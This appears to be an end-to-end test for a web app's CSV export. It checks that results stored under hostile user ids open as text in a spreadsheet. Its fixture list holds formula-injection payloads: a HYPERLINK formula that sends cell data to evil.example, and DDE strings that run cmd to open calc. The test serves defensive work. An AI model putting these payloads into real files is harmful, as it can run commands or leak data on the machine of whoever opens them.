// Hostile texts in an export, in Chromium: results of users whose ids are spreadsheet formulas, written by
// "Save local data"; every written cell must open as text in a spreadsheet (a leading "'"), numbers as numbers.
import { readFileSync } from 'node:fs';
import { strFromU8, unzipSync } from 'fflate';
import type { Browser, Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { parseCsv } from '../support/csv';
import { asAdmin, idle, launch, openApp, rows } from './harness';

let browser: Browser;
beforeAll(async () => {
  browser = await launch();
});
afterAll(async () => {
  await browser?.close();
});

const HOSTILE = ['=HYPERLINK("http://evil.example/?"&A1,"Click")', '+1+cmd|\' /C calc\'!A0', '-2+3', '@SUM(1+1)*cmd|\' /C calc\'!A0', '\t=1+1'];

async function storeFor(page: Page, user: string, i: number) {
  const record = {
    timeStamp: `Tue Mar 03 2026 09:1${i}:10`,
    taskID: 'e3e_SRT',
    taskName: 'Simple Reaction Task',
    type: 0,
    startTime: 1772529300000 + i,
    endTime: 1772529310000 + i,
    duration: 10000,
    SummaryScore: -5,
    Scores: { meanRT: -0.25, note: '=1+1', tiny: 1e-3 },
    Rawdata: `e3e_SRT\tTue Mar 03 2026\nLevel\tRT\n1\t342,=cmd|' /C calc'!A0\n`,
    dynamicDifficulty: '0,0,0',
  };
  await rows(page, 'INSERT INTO data (timeStamp, taskID, taskName, type, score, scoreObjJSON, user) VALUES (?,?,?,?,?,?,?)', [
    record.timeStamp, record.taskID, record.taskName, 0, String(record.SummaryScore), JSON.stringify(record), user,
  ]);
}

/** Every cell of a CSV text. */
const cells = (text: string) => parseCsv(text).flat();

const NUMBER = /^[+-]?(\d+\.?\d*|\.\d+)([eE][+-]?\d+)?$/;
/** What a spreadsheet would run as a formula: a cell beginning so that is not a number. */
const runsAsFormula = (cell: string) => /^[=+\-@\t\r]/.test(cell) && !NUMBER.test(cell);

describe('an export of results with hostile user ids', () => {
  it('writes every cell so that a spreadsheet opens it as text; numbers stay numbers', async () => {
    const { page, context } = await openApp(browser);
    await asAdmin(page, 'adHomeDiv');
    for (const [i, user] of HOSTILE.entries()) await storeFor(page, user, i);
    await page.click('#adResultsBut');
    await idle(page);
    const download = page.waitForEvent('download', { timeout: 30_000 });
    await page.click('#saveLocalData');
    const zip = unzipSync(new Uint8Array(readFileSync((await (await download).path())!)));
    const files = Object.fromEntries(Object.entries(zip).map(([n, b]) => [n, strFromU8(b)]));

    const summary = cells(files['data.csv']);
    const scores = cells(files['e3e_SRT.csv']);
    const raws = Object.keys(files).filter((n) => n.startsWith('raw_'));
    expect(raws).toHaveLength(HOSTILE.length);
    const all = [...summary, ...scores, ...raws.flatMap((n) => cells(files[n]))];
    expect(all.filter(runsAsFormula)).toEqual([]);

    // the user ids are there, as text; the numbers as they stand
    for (const user of HOSTILE) expect(summary).toContain(`'${user}`);
    expect(scores.slice(0, 5)).toEqual(['userID', 'endTime', 'meanRT', 'note', 'tiny']);
    expect(scores.slice(5, 10)).toEqual([`'${HOSTILE[0]}`, '1772529310000', '-0.25', "'=1+1", '0.001']);
    expect(summary).toContain('-5');
    expect(files[raws[0]]).toContain("342,'=cmd|' /C calc'!A0");
    await context.close();
  });
});
